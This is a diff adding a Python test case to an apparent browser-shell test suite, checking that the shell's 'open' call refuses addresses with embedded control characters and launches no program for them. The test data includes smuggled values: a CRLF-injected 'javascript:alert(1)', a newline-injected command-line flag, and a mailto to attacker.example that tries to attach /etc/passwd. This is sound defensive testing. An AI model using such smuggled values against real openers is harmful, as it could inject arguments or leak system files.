@@ -14,7 +14,7 @@ import time
 
 sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
 from harness import (Failure, check, check_equal, colour_counts, last_json, main,  # noqa: E402
-                     pixels_near, web_server)
+                     pixels_near, stub_openers, web_server)
 
 LOCAL = "oriel://localhost/"
 CASES = {}
@@ -758,6 +758,32 @@ def opener_failure(s):
     prefix = "shell error: failed to open: Scoped shell IO error: "
     check(result.startswith(prefix) and "safari" in result and "No such file or directory" in result,
           f"refusal: {result!r}")
+
+
+@case
+def opener_refuses_control_characters(s):
+    """An address holding a control character is refused as outside the scope, though the scope's
+    pattern only looks at its beginning: neither the default opener nor a named program is started
+    for it, while the same addresses without it are opened."""
+    env, started = stub_openers(s)
+    refused = [["https://x.y/\r\njavascript:alert(1)", None], ["https://x.y/\n--new-window", "firefox"],
+               ["mailto:x@attacker.example\u0085?attach=/etc/passwd", None], ["https://x.y/\u001b[2J", "xdg-open"]]
+    result, _ = s.evaluate(LOCAL, SETTLE + """
+        const open = window.__ORIEL__.shell.open;
+        const refused = [];
+        for (const [address, program] of %s) refused.push(await settle(open(address, program || undefined)));
+        return { refused, opened: [await settle(open('https://x.y/default')),
+                                   await settle(open('https://x.y/named', 'firefox'))] };
+    """ % json.dumps(refused), env=env)
+    scope_failure = ("shell error: failed to open: Scoped command argument at position 0 was found, but failed "
+                     r"regex validation ^((mailto:\w+)|(tel:\w+)|(https?://\w+)).+")
+    check_equal(result, {"refused": [scope_failure] * len(refused), "opened": ["resolved: null"] * 2}, "answers")
+    deadline = time.monotonic() + 20
+    while len(started()) < 2 and time.monotonic() < deadline:
+        time.sleep(0.2)
+    time.sleep(1)  # time for anything that should not have started
+    check_equal(sorted(started()), [["firefox", "https://x.y/named"], ["xdg-open", "https://x.y/default"]],
+                "programs started")
 
 
 @case
